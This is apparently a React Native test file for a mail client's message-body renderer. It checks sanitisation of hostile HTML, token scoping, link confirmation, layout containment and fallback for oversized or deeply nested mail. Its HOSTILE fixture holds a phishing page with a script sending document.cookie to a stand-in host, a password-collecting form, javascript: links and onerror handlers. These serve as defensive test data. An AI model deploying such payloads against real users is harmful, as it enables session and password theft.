import { defaultHTMLElementModels } from '@native-html/render';
import { fireEvent, render, screen } from '@testing-library/react-native';
import * as Linking from 'expo-linking';
import { Text } from 'react-native';

import { Api } from '../../api';
import { settle, settledSheet } from '../../test/settle';
import { themeFor } from '../../theme';
import { SheetHost } from '../sheet_host';

import { DRAWN_AS, DRAWN_TAGS, IGNORED_TAGS, UNDRAWN_TAGS } from './mail_body_rules';
import { isLargeBody, LARGE_BODY_CHARS, LARGE_BODY_ELEMENTS, MessageBody, textChunks } from './message_body';

// The app's own fetch, as the server's pictures use it: recorded, and never answered.
const mockImageFetch = jest.fn((_uri: string, _init?: RequestInit) => new Promise<Response>(() => undefined));
jest.mock('../../platform/http', () => ({
  platformFetch: (uri: string, init?: RequestInit) => mockImageFetch(uri, init),
}));

// Lets one test make the HTML renderer throw, as a stack overflow inside it would.
let mockRendererFails = false;
jest.mock('@native-html/render', () => {
  const actual = jest.requireActual('@native-html/render');
  const { createElement } = jest.requireActual('react');
  return {
    ...actual,
    RenderHTML: (props: object) => {
      if (mockRendererFails) throw new RangeError('Maximum call stack size exceeded');
      return createElement(actual.RenderHTML, props);
    },
  };
});

const HOSTILE =
  '<html><head><meta http-equiv="refresh" content="0;url=https://phish.invalid/login"><title>Account notice</title>' +
  "<script>fetch('https://phish.invalid/steal?c=' + document.cookie)</script><style>p { color: red }</style>" +
  '<base href="https://phish.invalid/"></head><body onload="document.body.innerHTML=\'hacked\'">' +
  '<p>Dear customer,</p>' +
  '<form action="https://phish.invalid/collect" method="post"><label>Your password</label>' +
  '<input type="password" name="password"><button type="submit">Confirm</button></form>' +
  '<p><a href="javascript:alert(1)">Review your account</a> · <a href="https://phish.invalid/verify" onclick="alert(2)">Verify now</a>' +
  ' · <a href="/help">Help</a> · <a href="mailto:desk@example.com?subject=Hi">Write</a></p>' +
  '<img src="x" onerror="alert(3)"><img src="/api/media/chart.png" width="300" height="100">' +
  '<img src="https://mail.example.com.evil.net/p.gif"><img src=" https://tracker.invalid/p.gif">' +
  '<img src="data:image/png;base64,iVBORw0KGgo="><img src="file:///sdcard/private.jpg">' +
  '<iframe src="https://phish.invalid/frame"></iframe><o:p>Kept</o:p><center><font color="#c00">Red</font></center>' +
  '<p>The Account Security Team</p></body></html>';

function texts(): string[] {
  return screen
    .UNSAFE_getAllByType(Text)
    .map((t) => t.props.children)
    .filter((c): c is string => typeof c === 'string');
}

function images(): { uri: string; headers?: Record<string, string> }[] {
  return screen.UNSAFE_root.findAll(
    (n) => (n.type as unknown) === 'Image' && n.props.testID === 'mail-image',
  ).map((n) => n.props.source);
}

beforeEach(() => {
  const api = new Api({ fetch: () => new Promise(() => undefined) });
  api.server = 'https://mail.example.com';
  api.token = 'secret-token';
  Api.reset(api);
  jest.mocked(Linking.openURL).mockClear();
  mockImageFetch.mockClear();
  mockRendererFails = false;
});

afterEach(() => Api.reset());

describe('a hostile mail', () => {
  it('shows its text and nothing that runs, submits, navigates or frames', () => {
    render(<MessageBody html={HOSTILE} />);
    const shown = texts().join('|');
    for (const text of [
      'Dear customer,',
      'Your password',
      'Verify now',
      'Kept',
      'Red',
      'The Account Security Team',
    ])
      expect(shown).toContain(text);
    for (const text of ['fetch(', 'color: red', 'Account notice', 'Confirm', 'hacked'])
      expect(shown).not.toContain(text);
    expect(screen.UNSAFE_root.findAll((n) => n.props.testID === 'p')).toHaveLength(0);
  });

  it('sends the token only to the server itself and holds back other hosts until asked', () => {
    const held: number[] = [];
    const onHeld = (n: number) => held.push(n);
    const { rerender } = render(<MessageBody html={HOSTILE} onImagesHeld={onHeld} />);
    // The server's own pictures are fetched by the app, never handed to the image loader with the token.
    expect(mockImageFetch.mock.calls.map(([uri, init]) => [uri, init?.headers, init?.redirect])).toEqual([
      ['https://mail.example.com/x', { Authorization: 'Bearer secret-token' }, 'manual'],
      ['https://mail.example.com/api/media/chart.png', { Authorization: 'Bearer secret-token' }, 'manual'],
    ]);
    expect(images()).toEqual([{ uri: 'data:image/png;base64,iVBORw0KGgo=' }]);
    expect(held.at(-1)).toBe(2);

    rerender(<MessageBody html={HOSTILE} onImagesHeld={onHeld} allowRemoteImages />);
    expect(mockImageFetch).toHaveBeenCalledTimes(2);
    expect(images()).toEqual([
      { uri: 'https://mail.example.com.evil.net/p.gif' },
      { uri: 'https://tracker.invalid/p.gif' },
      { uri: 'data:image/png;base64,iVBORw0KGgo=' },
    ]);
    expect(held.at(-1)).toBe(0);
  });

  it('shows a picture that fails to load as its description, or as a broken-image mark', () => {
    render(
      <MessageBody
        html={
          '<img src="https://cdn.example.test/chart.png" alt="Sales chart"><img src="https://cdn.example.test/x.png">' +
          '<img src="https://cdn.example.test/ok.png" alt="Fine">'
        }
        allowRemoteImages
      />,
    );
    const loading = screen.UNSAFE_root.findAll(
      (n) => (n.type as unknown) === 'Image' && n.props.testID === 'mail-image',
    );
    expect(loading).toHaveLength(3);
    fireEvent(loading[0], 'error', { nativeEvent: { error: 'gone' } });
    fireEvent(loading[1], 'error', { nativeEvent: { error: 'gone' } });
    expect(screen.getByTestId('mail-image-alt')).toHaveTextContent('Sales chart');
    expect(screen.getAllByTestId('mail-image-broken')).toHaveLength(1);
    expect(images()).toEqual([{ uri: 'https://cdn.example.test/ok.png' }]);
  });

  it('hands other apps only web, mail and phone links, resolved against the server', () => {
    const onMailto = jest.fn();
    render(<MessageBody html={HOSTILE} onMailto={onMailto} />);
    fireEvent.press(screen.getByText('Review your account'));
    expect(Linking.openURL).not.toHaveBeenCalled();
    fireEvent.press(screen.getByText('Verify now'));
    fireEvent.press(screen.getByText('Help'));
    expect(jest.mocked(Linking.openURL).mock.calls).toEqual([
      ['https://phish.invalid/verify'],
      ['https://mail.example.com/help'],
    ]);
    fireEvent.press(screen.getByText('Write'));
    expect(onMailto).toHaveBeenCalledWith('desk@example.com', 'Hi');
  });

  it('hands on the text of a link, so one that shows another site asks first', async () => {
    const html =
      '<p><a href="https://attacker.test/login?utm_source=mail&amp;id=7"><b>https://mybank.example</b>/login</a>' +
      ' · <a href="https://news.example/a?fbclid=1">Read more</a></p>';
    render(
      <>
        <MessageBody html={html} />
        <SheetHost theme={themeFor('light')} />
      </>,
    );
    fireEvent.press(screen.getByText('Read more'));
    await settle(() => jest.mocked(Linking.openURL).mock.calls.length === 1);
    expect(Linking.openURL).toHaveBeenCalledWith('https://news.example/a');

    fireEvent.press(screen.getByText('/login'));
    await settledSheet('link-sheet');
    expect(screen.getByTestId('link-host')).toHaveTextContent('attacker.test');
    expect(screen.getByTestId('link-address')).toHaveTextContent('https://attacker.test/login?id=7');
    fireEvent.press(screen.getByTestId('link-cancel'));
    await settle(() => screen.queryByTestId('link-sheet') === null);
    expect(Linking.openURL).toHaveBeenCalledTimes(1);

    fireEvent.press(screen.getByText('/login'));
    await settledSheet('link-sheet');
    fireEvent.press(screen.getByTestId('link-open'));
    await settle(() => jest.mocked(Linking.openURL).mock.calls.length === 2);
    expect(Linking.openURL).toHaveBeenLastCalledWith('https://attacker.test/login?id=7');
  });

  it('never asks about the user’s own server, even at a bare address', async () => {
    Api.i.server = 'http://192.168.1.5:8080';
    render(<MessageBody html={'<a href="/help?utm_source=digest">http://192.168.1.5:8080/help</a>'} />);
    fireEvent.press(screen.getByText('http://192.168.1.5:8080/help'));
    await settle(() => jest.mocked(Linking.openURL).mock.calls.length === 1);
    expect(Linking.openURL).toHaveBeenCalledWith('http://192.168.1.5:8080/help');
  });

  it('cannot move its content over the app’s own controls', () => {
    render(
      <MessageBody
        testID="body"
        html={
          '<div style="position:absolute;top:-400px;left:-20px;z-index:99;transform:scale(3)">Fake button</div>'
        }
      />,
    );
    const flat = (style: unknown): Record<string, unknown> =>
      Array.isArray(style)
        ? Object.assign({}, ...style.map(flat))
        : ((style ?? {}) as Record<string, unknown>);
    const moved = screen.UNSAFE_root.findAll((n) => {
      const st = flat(n.props.style);
      return (
        ['top', 'left', 'zIndex', 'transform'].some((k) => st[k] !== undefined) || st.position === 'absolute'
      );
    });
    expect(moved).toEqual([]);
    expect(flat(screen.getByTestId('body').props.style).overflow).toBe('hidden');
  });
});

it('the web build’s frame draws the tags this renderer draws, and leaves out the ones it leaves out', () => {
  const models = defaultHTMLElementModels as Record<string, { contentModel: string }>;
  const verdict = (tag: string) => {
    if (IGNORED_TAGS.includes(tag)) return 'ignored';
    if (tag in DRAWN_AS) return 'drawn as another';
    if (DRAWN_TAGS.includes(tag)) return 'drawn';
    return UNDRAWN_TAGS.includes(tag) ? 'undrawn' : 'inline text';
  };
  const allowed = (model: string) =>
    model === 'none' ? ['ignored', 'undrawn', 'drawn as another'] : ['drawn', 'drawn as another'];
  const mismatches = Object.entries(models)
    .filter(([tag]) => tag !== 'body')
    .map(([tag, m]) => ({ tag, model: m.contentModel, verdict: verdict(tag) }))
    .filter((x) => !allowed(x.model).includes(x.verdict));
  expect(mismatches).toEqual([]);
  // Every tag drawn as it is is one this renderer knows (the two it adds itself included).
  expect(DRAWN_TAGS.filter((t) => !(t in models) && t !== 'center' && t !== 'font')).toEqual([]);
});

describe('a mail built to break the renderer', () => {
  const nested = (tag: string, depth: number) =>
    `<p>Start</p>${`<${tag}>`.repeat(depth)}Deep words${`</${tag}>`.repeat(depth)}<p>After it</p>`;

  it.each([
    ['1,500 nested <div>', nested('div', 1500)],
    ['2,000 nested <b>', nested('b', 2000)],
  ])('%s shows its text, also when opened again', (_name, html) => {
    for (let round = 0; round < 2; round++) {
      const view = render(<MessageBody html={html} />);
      const shown = texts().join('|');
      for (const text of ['Start', 'Deep words', 'After it']) expect(shown).toContain(text);
      // Drawn by the renderer, not by the plain-text fallback.
      expect(screen.queryByTestId('mail-plain')).toBeNull();
      view.unmount();
    }
  });

  it('falls back to the plain text when the renderer fails, and the rest of the page stays', () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    const error = jest.spyOn(console, 'error').mockImplementation(() => undefined);
    mockRendererFails = true;
    render(
      <>
        <Text>Toolbar</Text>
        <MessageBody html="<p>Hello &amp; welcome</p><p>Second</p>" />
      </>,
    );
    expect(screen.getByTestId('mail-plain')).toHaveTextContent('Hello & welcome Second');
    expect(screen.getByTestId('mail-plain').props.children).toBe('Hello & welcome\n\nSecond');
    expect(screen.getByTestId('mail-plain').props.selectable).toBe(true);
    expect(screen.getByText('Toolbar')).toBeTruthy();
    expect(warn).toHaveBeenCalledWith('Mail body: ', expect.any(RangeError));
    warn.mockRestore();
    error.mockRestore();
  });

  it.each([
    { name: 'just at the size limit', html: `<p>Top</p>${'x'.repeat(LARGE_BODY_CHARS - 10)}`, large: false },
    { name: 'one character over it', html: `<p>Top</p>${'x'.repeat(LARGE_BODY_CHARS - 9)}`, large: true },
    { name: 'as many elements as allowed', html: '<i>Top</i>'.repeat(LARGE_BODY_ELEMENTS), large: false },
    { name: 'one element more', html: '<i>Top</i>'.repeat(LARGE_BODY_ELEMENTS + 1), large: true },
    // Closing tags, comments and a lone "<" are not elements.
    {
      name: 'closing tags and stray brackets',
      html: `${'</i><!-- < 3 -->'.repeat(LARGE_BODY_ELEMENTS)}<i>Top</i>`,
      large: false,
    },
  ])('$name: large is $large', ({ html, large }) => {
    expect(isLargeBody(html)).toBe(large);
  });

  it('shows a very large body as plain text under a note, without the renderer', () => {
    const rows = Array.from({ length: 6000 }, (_, i) => `<tr><td>Row ${i + 1}</td></tr>`).join('');
    render(<MessageBody html={`<p>Dear reader,</p><table>${rows}</table><p>That was all.</p>`} />);
    expect(screen.getByTestId('mail-large-note')).toHaveTextContent(
      'This message is very large, so it is shown as plain text.',
    );
    const plain = texts().join('\n');
    expect(plain.startsWith('This message is very large, so it is shown as plain text.\nDear reader,')).toBe(
      true,
    );
    expect(plain).toContain('Row 6000');
    expect(plain.endsWith('That was all.')).toBe(true);
    expect(screen.queryAllByTestId('mail-text')).toHaveLength(0);
  });

  it.each([
    { name: 'a short text', text: 'One line', size: 8, pieces: ['One line'] },
    { name: 'cut at the last line end', text: 'aaaa\nbb\ncccc', size: 8, pieces: ['aaaa\nbb', 'cccc'] },
    {
      name: 'one long line cut where it must',
      text: 'abcdefghijk',
      size: 5,
      pieces: ['abcde', 'fghij', 'k'],
    },
  ])('$name comes in pieces without losing a character', ({ text, size, pieces }) => {
    expect(textChunks(text, size)).toEqual(pieces);
  });
});
